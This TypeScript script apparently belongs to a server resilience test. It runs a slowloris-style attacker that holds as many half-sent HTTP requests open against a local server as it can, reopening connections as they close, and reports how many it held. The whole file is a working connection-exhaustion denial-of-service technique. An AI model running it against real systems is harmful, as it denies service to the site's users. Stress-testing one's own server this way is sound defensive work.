import { connect, type Socket } from 'node:net';

/**
 * The half-open attacker, in a process of its own so that its own work never slows the measuring client:
 * one address keeps as many connections as it can (up to the given number) open with half a request
 * line, opening a new one whenever the server closes one, until the time is up. Prints what it managed.
 */
const [portText = '', secondsText = '', maxText = '', from = '127.0.0.2'] = process.argv.slice(2);
const port = Number(portText);
const until = Date.now() + Number(secondsText) * 1000;
const maxOpen = Number(maxText);

const open = new Set<Socket>();
let opened = 0;
let heldAtMost = 0;
let chains = 0;

function openOne(): void {
  if (Date.now() >= until) return;
  const socket = connect({ host: '127.0.0.1', port, localAddress: from });
  opened++;
  open.add(socket);
  socket.on('connect', () => socket.write('GET / HTTP/1.1\r\nHost: shop\r\n'));
  socket.on('error', () => {});
  socket.on('close', () => {
    open.delete(socket);
    setTimeout(openOne, 200);
  });
}

while (Date.now() < until) {
  for (let n = 0; n < 500 && chains < maxOpen; n++, chains++) openOne();
  let held = 0;
  for (const socket of open) if (!socket.connecting && !socket.destroyed) held++;
  heldAtMost = Math.max(heldAtMost, held);
  await new Promise((resolve) => setTimeout(resolve, 100));
}
for (const socket of open) socket.destroy();
console.log(JSON.stringify({ opened, heldAtMost }));
